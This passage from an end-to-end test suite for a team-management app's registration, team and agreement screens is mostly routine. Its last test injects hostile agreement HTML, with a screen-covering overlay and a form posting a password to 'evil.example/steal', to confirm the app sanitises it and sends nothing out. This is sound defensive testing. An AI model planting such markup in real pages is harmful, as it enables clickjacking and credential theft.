    await field(p, 'team').fill('周工的团队')
    await tap(p, 'complete')
    await reached(p, PROJECTS)
    const [registration] = await suite.server.requests(ACCOUNT_PATHS.register)
    assert.deepEqual(registration, { username: NEW_NUMBER, code: CODE, name: '周工', password: 'abc123', teamName: '周工的团队', openId: '', type: '' })
    const kept = await stored(p)
    assert.equal(JSON.parse(kept.userInfo).phone, NEW_NUMBER)
    // The new team is compared by name, because its id is given out by the server.
    assert.equal(JSON.parse(kept.defaultTeam).name, '周工的团队')
  })
}

test('with an invitation token the registration asks INVITE codes, shows the success page for a known number and registers a new one with the token', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  // The token is written as "tok%2B1" and must reach the server as "tok+1"; a second decoding on
  // the way would turn the plus sign into a space. Keep the spelling of the parameter, since it is
  // part of the address that the app is opened with.
  const openInvited = () => nav(p, 'navigateTo', '/pages/login/registerPage/registerPage?phoneVerfication=tok%2B1')
  await openInvited()
  await reached(p, REGISTER)
  assert.equal((await top(p).locator('.tarvo-titlebar__title').innerText()).trim(), '')
  await field(p, 'phone').fill(ADMIN)
  await tap(p, 'get-code')
  await expectToast(p, T['zh-CN'].codeSent)
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.sendCode), [{ username: ADMIN, type: 'INVITE' }])
  await field(p, 'code').fill(CODE)
  await consent(p)
  await tap(p, 'next')
  await reached(p, 'pages/project/successPage/successPage')
  // The success page has taken the registration's place on the stack, so one step back leads to
  // the sign-in screen, and the invitation has to be opened anew for the second half.
  assert.deepEqual(await stackRoutes(p), [SIGN_IN, 'pages/project/successPage/successPage'])
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.checkRegisterCode), [{ username: ADMIN, type: 'INVITE', code: CODE, token: 'tok+1' }])

  await nav(p, 'navigateBack')
  await reached(p, SIGN_IN)
  await openInvited()
  await reached(p, REGISTER)
  await field(p, 'phone').fill(NEW_NUMBER)
  await field(p, 'code').fill(CODE)
  await consent(p)
  await tap(p, 'next')
  await reached(p, PROFILE)
  await field(p, 'name').fill('周工')
  await field(p, 'password').fill('abc123')
  await tap(p, 'complete')
  // The toast is read before the route, because it shows only for a short time while the app
  // returns to the sign-in screen.
  assert.equal(await toast(p), '注册并邀请成功')
  await reached(p, SIGN_IN)
  assert.deepEqual(await stackRoutes(p), [SIGN_IN])
  // The invitation adds two things to a normal registration, the type "INVITE" and the token, both
  // carried from the registration screen to the profile screen.
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.register), [
    { username: NEW_NUMBER, code: CODE, name: '周工', password: 'abc123', teamName: '', openId: '', type: 'INVITE', token: 'tok+1' },
  ])
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.login), [], 'an invitation registration does not sign in')
})

test('a sign-in after registration that finds no account shows a failure and stays, storing nothing', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await openRegister(p)
  await field(p, 'phone').fill(NEW_NUMBER)
  await field(p, 'code').fill(CODE)
  await consent(p)
  await tap(p, 'next')
  await reached(p, PROFILE)
  // The server creates the account, but the sign-in that follows finds none.
  await answerSignInWith(p, 10003)
  try {
    await field(p, 'name').fill('周工')
    await field(p, 'password').fill('abc123')
    await tap(p, 'complete')
    const dialog = await dialogText(p)
    assert.equal(dialog.title, '错误')
    // Only part of the message is compared: it has to tell the user that the registration itself
    // succeeded, even though the dialog is titled as an error.
    assert.match(dialog.message, /注册成功/)
    await confirmDialog(p)
    assert.equal(await topRoute(p), PROFILE)
    const kept = await stored(p)
    assert.equal(kept.userInfo, undefined)
    assert.equal(kept.defaultTeam, undefined)
  } finally {
    await p.unroute(`**${ACCOUNT_PATHS.login}`)
  }
})

// ---- team list ----

for (const lang of LANGS) {
  test(`[${lang}] a user without teams gets the team list, adds a team and reaches the project list with it`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await signInWithPassword(p, NO_TEAM, PASSWORD)
    await reached(p, TEAMS)
    assert.equal(await toast(p), T[lang].addTeam)
    assert.deepEqual(await stackRoutes(p), [TEAMS])
    assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.pushBind), [], 'no push binding without a team')
    const kept = await stored(p)
    assert.equal(JSON.parse(kept.userInfo).phone, NO_TEAM)
    assert.equal(kept.defaultTeam, undefined)
    await waitForEqual(async () => (await top(p).locator('.tarvo-titlebar__title').innerText()).trim(), T[lang].teamsTitle)

    await top(p).locator('.tarvo-titlebar__button').click()
    await top(p).locator('[data-test="team-name"]').fill('赵新的团队')
    await toastGone(p)
    await p.waitForTimeout(400) // the pop-up's fade-in, for the picture
    await shot(p, `accounts-team-add-${lang}`)
    await tap(p, 'confirm')
    await top(p).locator('[data-test="team"]').waitFor()
    assert.deepEqual(await top(p).locator('.teams__name').allInnerTexts(), ['赵新的团队'])
    await top(p).locator('.team-popup').waitFor({ state: 'hidden' })
    await toastGone(p)
    await shot(p, `accounts-teams-${lang}`)
    await tap(p, 'team')
    await reached(p, PROJECTS)
    const after = await stored(p)
    const team = JSON.parse(after.defaultTeam)
    assert.equal(team.name, '赵新的团队')
    assert.equal(after['user' + NO_TEAM], String(team.id))
  })
}

test('double taps on the code sign-in and on adding a team send one request each', async () => {
  const p = page()
  await openSignIn(p, 'zh-CN')
  await openCodeSignIn(p)
  await field(p, 'phone').fill(NO_TEAM)
  await field(p, 'code').fill(CODE)
  await consent(p)
  // Held at the login request itself, unlike the password test, which holds the key request that
  // comes before it.
  await holdRequests(p, ACCOUNT_PATHS.login)
  try {
    await tap(p, 'sign-in')
    await tap(p, 'sign-in')
    await reached(p, TEAMS)
  } finally {
    await p.unroute(`**${ACCOUNT_PATHS.login}`)
  }
  assert.equal((await suite.server.requests(ACCOUNT_PATHS.login)).length, 1)

  await toastGone(p)
  await top(p).locator('.tarvo-titlebar__button').click()
  await top(p).locator('[data-test="team-name"]').fill('赵新的团队')
  await holdRequests(p, ACCOUNT_PATHS.addTeam)
  try {
    await tap(p, 'confirm')
    await tap(p, 'confirm')
    await top(p).locator('[data-test="team"]').waitFor()
  } finally {
    await p.unroute(`**${ACCOUNT_PATHS.addTeam}`)
  }
  // Comparing the log covers the requests, and the count below covers the list: a second tap must
  // neither send the name again nor show the team twice.
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.addTeam), [{ name: '赵新的团队' }])
  assert.equal(await top(p).locator('[data-test="team"]').count(), 1)
})

test('renaming the current team changes the stored team without a relaunch; another team only on the server', async () => {
  const p = page()
  await signIn(p, suite.server.url, 'admin')
  await nav(p, 'navigateTo', '/pages/my/recommendPage/switchEnterprise')
  await reached(p, TEAMS)
  await top(p).locator('[data-test="team"]').nth(1).waitFor()
  assert.equal(await top(p).locator('[data-test="current"]').count(), 1)

  await top(p).locator('[data-test="rename"]').nth(1).click()
  await waitForEqual(() => top(p).locator('[data-test="team-name"]').inputValue(), '城西管廊项目部')
  await top(p).locator('[data-test="team-name"]').fill('城西二队')

  // A refused rename keeps the pop-up open with the typed name, and the list as it was.
  await suite.server.control('fail', { path: ACCOUNT_PATHS.updateTeam, msg: '名称已存在' })
  await tap(p, 'confirm')
  assert.equal((await dialogText(p)).message, '名称已存在')
  await confirmDialog(p)
  assert.equal(await top(p).locator('[data-test="team-name"]').inputValue(), '城西二队')
  assert.deepEqual(await top(p).locator('.teams__name').allInnerTexts(), ['华东顶管一队', '城西管廊项目部'])

  await tap(p, 'confirm')
  await p.waitForFunction(() => [...document.querySelectorAll('.tarvo-page .teams__name')].some((e) => e.textContent === '城西二队'))
  assert.equal(JSON.parse((await stored(p)).defaultTeam).name, '华东顶管一队')

  await top(p).locator('[data-test="rename"]').first().click()
  await top(p).locator('[data-test="team-name"]').fill('华东一队')
  await tap(p, 'confirm')
  await p.waitForFunction(() => JSON.parse(localStorage.getItem('defaultTeam') || '{}').name === '华东一队')
  assert.equal(await topRoute(p), TEAMS)
  assert.deepEqual(await suite.server.requests(ACCOUNT_PATHS.updateTeam), [
    { name: '城西二队', id: 'T2' },
    { name: '城西二队', id: 'T2' },
    { name: '华东一队', id: 'T1' },
  ])
})

// ---- agreement ----

for (const lang of LANGS) {
  test(`[${lang}] the agreement opens from the consent link, sanitised, with in-page links`, async () => {
    const p = page()
    await openSignIn(p, lang)
    await top(p).locator('.agreement__link').click()
    await reached(p, AGREEMENT)
    await top(p).locator('.rich-text h2').first().waitFor()
    await waitForEqual(async () => (await top(p).locator('.tarvo-titlebar__title').innerText()).trim(), lang === 'zh-CN' ? '服务条款' : 'Terms Of Service')
    assert.equal(await top(p).locator('.rich-text script').count(), 0)
    assert.equal(await top(p).locator('.rich-text [onclick]').count(), 0)
    assert.equal(await p.evaluate(() => (window as any).__agreementScriptRan ?? false), false)
    assert.equal(await top(p).locator('.rich-text img').count(), 1)
    await p.waitForTimeout(600)
    await shot(p, `accounts-agreement-${lang}`)
    await top(p).locator('.rich-text a[href="#contact"]').click()
    await p.waitForTimeout(800)
    assert.equal(await topRoute(p), AGREEMENT, 'an in-page link does not change the screen')
  })
}

test('an agreement text that tries to cover the screen and post a form stays inside its view and sends nothing out', async () => {
  const p = page()
  const outside: string[] = []
  // Attached before the app is opened, so that the start is covered too. Addresses that begin with
  // the server's own and embedded data: addresses do not count as leaving.
  p.on('request', (r) => {
    if (!r.url().startsWith(suite.server.url) && !r.url().startsWith('data:')) outside.push(r.url())
  })
  // Only the data of the real answer is replaced, and the rest of the envelope stays as the server
  // sent it, so the app takes the text for a normal agreement.
  await p.route(`**${ACCOUNT_PATHS.userAgreement}`, (route) =>
    fulfillWith(route, (real) => ({
      ...real,
      data:
        '<h2>Terms</h2>' +
        '<div id="cover" style="position:fixed;top:0;left:0;right:0;height:200px;z-index:999999;background:#f00">cover</div>' +
        '<div id="lifted" style="position:absolute;top:-400px;left:0;width:100%;height:300px;z-index:999999;background:#0f0">lifted</div>' +
        '<form action="https://evil.example/steal" method="post"><input name="password" type="password" value="x"><button id="send">OK</button></form>',
    })),
  )
  await openSignIn(p, 'zh-CN')
  await top(p).locator('.agreement__link').click()
  await reached(p, AGREEMENT)
  await top(p).locator('.rich-text h2').first().waitFor()
  assert.equal(await top(p).locator('.rich-text form, .rich-text input, .rich-text button').count(), 0)
  // the title bar is what shows at its middle, not the text's cover
  const onTitle = await p.evaluate(() => {
    const bar = document.querySelector('.tarvo-page:not([hidden]) .tarvo-titlebar, .tarvo-titlebar')!.getBoundingClientRect()
    // Asks the browser which element is topmost at the centre of the title bar. A fixed block 200
    // pixels high from the top edge with a z-index of 999999 would be found here if the view did
    // not contain it, and merely checking that the bar exists would not notice.
    const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)
    return !!hit?.closest('.tarvo-titlebar') && !hit?.closest('.rich-text')
  })
  assert.equal(onTitle, true, 'the title bar is not covered')
  await p.waitForTimeout(300)
  await shot(p, 'accounts-agreement-takeover')
  // Compared last, after the pause and the picture, so that a request sent late by the text is
  // still caught.
  assert.deepEqual(outside, [], 'no request left for another origin')
})
